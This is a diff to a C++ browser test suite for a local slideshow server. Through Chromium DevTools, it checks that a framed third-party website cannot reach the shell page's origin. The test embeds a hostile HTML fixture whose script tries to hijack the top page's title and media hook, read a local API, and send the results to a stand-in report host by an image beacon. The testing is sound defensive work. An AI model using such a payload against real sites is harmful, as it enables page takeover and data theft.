@@ -3,12 +3,21 @@
 #include <gtest/gtest.h>
 #include <unistd.h>
 
+#include <algorithm>
 #include <filesystem>
+#include <mutex>
 
+#include "base/context.hpp"
 #include "base/fs.hpp"
+#include "base/json.hpp"
+#include "local/assets.hpp"
+#include "local/fake_media_test.hpp"
 #include "local/http_server.hpp"
 #include "local/qr.hpp"
 #include "local/server.hpp"
+#include "net/ws_conn.hpp"
+#include "testing/chromium.hpp"
+#include "testing/eventually.hpp"
 #include "testing/raw_http.hpp"
 #include "testing/run.hpp"
 
@@ -27,7 +36,13 @@ class Shell : public ::testing::Test {
     auto l = HttpServer::Listen("127.0.0.1:0");
     ASSERT_TRUE(l) << l.error().text();
     http_ = std::move(*l);
-    http_->Serve(server_.Handler(), 5s);
+    http_->Serve([this, handler = server_.Handler()](const HttpRequest& r) {
+      {
+        std::lock_guard lock(seenMu_);
+        seen_.push_back(r);
+      }
+      return handler(r);
+    }, 5s);
     // Media of the content live on another origin, as they do in the field.
     auto m = HttpServer::Listen("127.0.0.1:0");
     ASSERT_TRUE(m) << m.error().text();
@@ -61,7 +76,18 @@ class Shell : public ::testing::Test {
     return ran.out;
   }
 
+  // Whether the local server was asked for target; with a referrer, by a document at that address.
+  bool asked(const std::string& target, const std::string& referrer = "") const {
+    std::lock_guard lock(seenMu_);
+    return std::any_of(seen_.begin(), seen_.end(), [&](const HttpRequest& r) {
+      return (target.empty() || r.target == target) && (referrer.empty() || header(r, "Referer") == referrer);
+    });
+  }
+
   Server server_{Logger([](std::string_view) {})};
+  // Before the servers, whose handlers record here until they are gone.
+  mutable std::mutex seenMu_;
+  std::vector<HttpRequest> seen_;
   std::unique_ptr<HttpServer> http_, media_;
 };
 
@@ -182,6 +208,202 @@ TEST_F(Shell, WebsiteFrameIsSandboxed) {
   EXPECT_TRUE(has(box, R"(<iframe class="frame" sandbox="allow-scripts allow-same-origin allow-forms" src=")" +
                            media("/site") + "\">"))
       << box;
+}
+
+// The page of a browser started by the test, over DevTools: one command at a time, events skipped.
+class DevTools {
+ public:
+  explicit DevTools(const ztv::testing::Chromium& chrome) {
+    auto list = ztv::testing::fetch("127.0.0.1:" + std::to_string(chrome.port()), "GET", "/json/list");
+    if (!list) return;
+    auto targets = json::parse(list->body);
+    if (!targets) return;
+    for (const auto& t : targets->items) {
+      auto type = t.find("type"), ws = t.find("webSocketDebuggerUrl");
+      if (!type || type->text != "page" || !ws) continue;
+      int status = 0;
+      auto conn = net::WsConn::open(Context::background().withTimeout(20s), {.url = std::string(ws->text)}, status);
+      if (conn) conn_ = *conn;
+      return;
+    }
+  }
+  ~DevTools() {
+    if (conn_) conn_->shutdown();
+  }
+  bool ok() const { return conn_ != nullptr; }
+
+  // The "result" of the command's reply; an empty document when there was none in time.
+  json::Document call(const std::string& method, const std::string& params = "{}") {
+    auto ctx = Context::background().withTimeout(20s);
+    std::string id = std::to_string(++last_);
+    if (!conn_ || !conn_->write(ctx, R"({"id":)" + id + R"(,"method":")" + method + R"(","params":)" + params + "}")) return {};
+    for (;;) {
+      auto m = conn_->read(ctx);
+      if (!m) return {};
+      auto reply = json::parseOwned(std::move(*m));
+      auto got = reply ? reply->find("id") : std::nullopt;
+      if (!got) {
+        if (reply) events_.emplace_back(reply->raw);
+        continue;
+      }
+      if (got->raw != id) continue;
+      auto result = reply->find("result");
+      return result ? reply->hold(*result) : json::Document{};
+    }
+  }
+  // Whether an event read so far holds that text.
+  bool saw(std::string_view part) const {
+    return std::any_of(events_.begin(), events_.end(), [&](const std::string& e) { return e.find(part) != std::string::npos; });
+  }
+  // The value of a JavaScript expression that gives a string, in the top document.
+  std::string evaluate(const std::string& expression) {
+    json::Writer w;
+    w.beginObject().field("expression", expression).field("returnByValue", true).endObject();
+    auto r = call("Runtime.evaluate", w.take());
+    auto result = r.find("result");
+    auto value = result ? result->find("value") : std::nullopt;
+    return value ? std::string(value->text) : "";
+  }
+
+ private:
+  std::shared_ptr<net::WsConn> conn_;
+  int last_ = 0;
+  std::vector<std::string> events_;
+};
+
+// Every frame below the top of a frame tree ("frameTree" of Page.getFrameTree): address and origin.
+void framesBelow(const json::Node& tree, std::vector<std::pair<std::string, std::string>>& out) {
+  auto children = tree.find("childFrames");
+  if (!children) return;
+  for (const auto& child : children->items) {
+    auto frame = child.find("frame");
+    auto url = frame ? frame->find("url") : std::nullopt;
+    auto origin = frame ? frame->find("securityOrigin") : std::nullopt;
+    out.emplace_back(url ? std::string(url->text) : "", origin ? std::string(origin->text) : "");
+    framesBelow(child, out);
+  }
+}
+
+// A website shown in a frame of the shell page keeps its own origin's storage, so its frame is
+// not sandboxed away from its origin. It must still not reach the page: a site on another host
+// sends its frame, or a frame inside it, to this origin (to a cached "image" its origin served as
+// a page, or to the shell page itself), which would make a document of the page's own origin that
+// takes over the page's title and screen check and reads the view.
+TEST_F(Shell, AFramedWebsiteCannotReachThePageThroughThisOrigin) {
+  auto l = HttpServer::Listen("127.0.0.2:0");
+  ASSERT_TRUE(l) << l.error().text();
+  std::unique_ptr<HttpServer> site = std::move(*l);
+  std::mutex siteMu;
+  std::vector<std::string> siteSeen;
+  std::string local = base();
+  site->Serve([&](const HttpRequest& r) -> HttpResponse {
+    {
+      std::lock_guard lock(siteMu);
+      siteSeen.push_back(r.target);
+    }
+    std::string page = "<!doctype html><title>site</title>";
+    if (r.target.starts_with("/self?to=")) {
+      page += "<script>location.replace('" + local + r.target.substr(9) + "')</script>";
+    } else if (r.target.starts_with("/inner?to=")) {
+      page += "<iframe src='" + local + r.target.substr(10) + "'></iframe>";
+    } else {
+      return {204, {}, ""};
+    }
+    return {200, {{"Content-Type", "text/html"}}, page};
+  }, 5s);
+  auto reports = [&] {
+    std::lock_guard lock(siteMu);
+    return std::count_if(siteSeen.begin(), siteSeen.end(), [](const std::string& t) { return t.starts_with("/report"); });
+  };
+  std::string report = "http://" + site->Addr() + "/report?";
+  auto media = std::make_shared<FakeMedia>();
+  media->add("evil", "text/html; charset=utf-8",
+             "<!doctype html><title>evil</title><script>var done = [];"
+             "try { top.document.title = 'owned'; done.push('title'); } catch (e) {}"
+             "try { top.ztvMedia = function () { return null; }; done.push('ztvMedia'); } catch (e) {}"
+             "try { var x = new XMLHttpRequest(); x.open('GET', '/api/view?from=evil', false); x.send();"
+             "  done.push('view:' + x.responseText.length); } catch (e) {}"
+             "new Image().src = '" + report + "' + encodeURIComponent(done.join(','));"
+             "</script>");
+  server_.SetMedia(media);
+
+  struct Case {
+    const char* how;  // "self": the site's frame goes there; "inner": a frame inside the site's
+    const char* to;
+  } cases[] = {{"self", "/media/evil"}, {"self", "/show?nested"}, {"inner", "/media/evil"}, {"inner", "/show?nested"}};
+  for (const auto& c : cases) {
+    std::string name = std::string(c.how) + " " + c.to;
+    std::string shell = local + "/show?" + c.how;
+    std::string siteURL = "http://" + site->Addr() + "/" + c.how + "?to=" + c.to;
+    content(server_, "slideshow", R"({"items":[{"type":"website","url":")" + siteURL + R"("}]})");
+    {
+      std::scoped_lock lock(siteMu, seenMu_);
+      siteSeen.clear();
+      seen_.clear();
+    }
+    // Every frame in the page's own process, so that the page's frame tree shows them all.
+    auto chrome = ztv::testing::Chromium::start(
+        {"--disable-site-isolation-trials", "--disable-features=IsolateOrigins,site-per-process"});
+    ASSERT_TRUE(chrome) << chrome.error().text();
+    DevTools page(**chrome);
+    ASSERT_TRUE(page.ok());
+    page.call("Log.enable");
+    page.call("Page.navigate", R"({"url":")" + shell + R"("})");
+    // Until the frame that was sent here has settled: its navigation committed or was refused.
+    std::vector<std::pair<std::string, std::string>> frames;
+    bool settled = ztv::testing::eventually([&] {
+      frames.clear();
+      auto tree = page.call("Page.getFrameTree");
+      auto top = tree.find("frameTree");
+      auto topURL = top && top->find("frame") ? top->find("frame")->find("url") : std::nullopt;
+      if (!topURL || topURL->text != shell) return false;
+      framesBelow(*top, frames);
+      // Refused, the browser says so in the page's log: a document that may not be framed, or a
+      // file that is no document (a download, which the frame may not start).
+      return page.saw("frame-ancestors") || page.saw("Download is disallowed") ||
+             std::any_of(frames.begin(), frames.end(), [&](const auto& f) { return f.first.starts_with(local + c.to); });
+    });
+    std::string seen;
+    for (const auto& [url, origin] : frames) seen += " " + url + " (" + origin + ")";
+    ASSERT_TRUE(settled) << name << ": the frame never came to this origin; frames:" << seen;
+    EXPECT_TRUE(asked(c.to)) << name;
+    for (const auto& [url, origin] : frames) {
+      EXPECT_NE(origin, local) << name << ": a frame of the page's origin at " << url;
+    }
+    EXPECT_EQ(page.evaluate("document.title"), "Zentrova") << name;
+    EXPECT_EQ(page.evaluate("String(window.ztvMedia).indexOf('currentSrc') >= 0 ? 'page' : 'replaced'"), "page") << name;
+    EXPECT_EQ(reports(), 0) << name;
+    EXPECT_FALSE(asked("/api/view?from=evil")) << name;
+    EXPECT_FALSE(asked("", local + c.to)) << name << ": the document sent there asked this origin for more";
+  }
+  site->Shutdown(1s);
+}
+
+// The page served without the answer's refusal to be framed (by a server of the test) and framed
+// by a page of its own origin: it neither asks for the view nor offers the screen check there.
+TEST_F(Shell, ThePageInAFrameDoesNothing) {
+  auto l = HttpServer::Listen("127.0.0.1:0");
+  ASSERT_TRUE(l) << l.error().text();
+  std::unique_ptr<HttpServer> plain = std::move(*l);
+  plain->Serve([](const HttpRequest& r) -> HttpResponse {
+    if (r.target == "/shell") return {200, {{"Content-Type", "text/html"}}, std::string(findAsset("shell.html")->data)};
+    if (r.target == "/") return {200, {{"Content-Type", "text/html"}}, "<!doctype html><iframe src='/shell'></iframe>"};
+    return notFound();
+  }, 5s);
+  auto chrome = ztv::testing::Chromium::start();
+  ASSERT_TRUE(chrome) << chrome.error().text();
+  DevTools page(**chrome);
+  ASSERT_TRUE(page.ok());
+  page.call("Page.navigate", R"({"url":"http://)" + plain->Addr() + R"(/"})");
+  std::string framed;
+  EXPECT_TRUE(ztv::testing::eventually([&] {
+    framed = page.evaluate(
+        "location.pathname === '/' && frames.length === 1 && frames[0].location.pathname === '/shell' &&"
+        " frames[0].document.readyState === 'complete' ? typeof frames[0].ztvMedia : ''");
+    return !framed.empty();
+  }));
+  EXPECT_EQ(framed, "undefined");
+  plain->Shutdown(1s);
 }
 
 TEST_F(Shell, SlideshowHoldsEachSlideAtLeastThreeSeconds) {
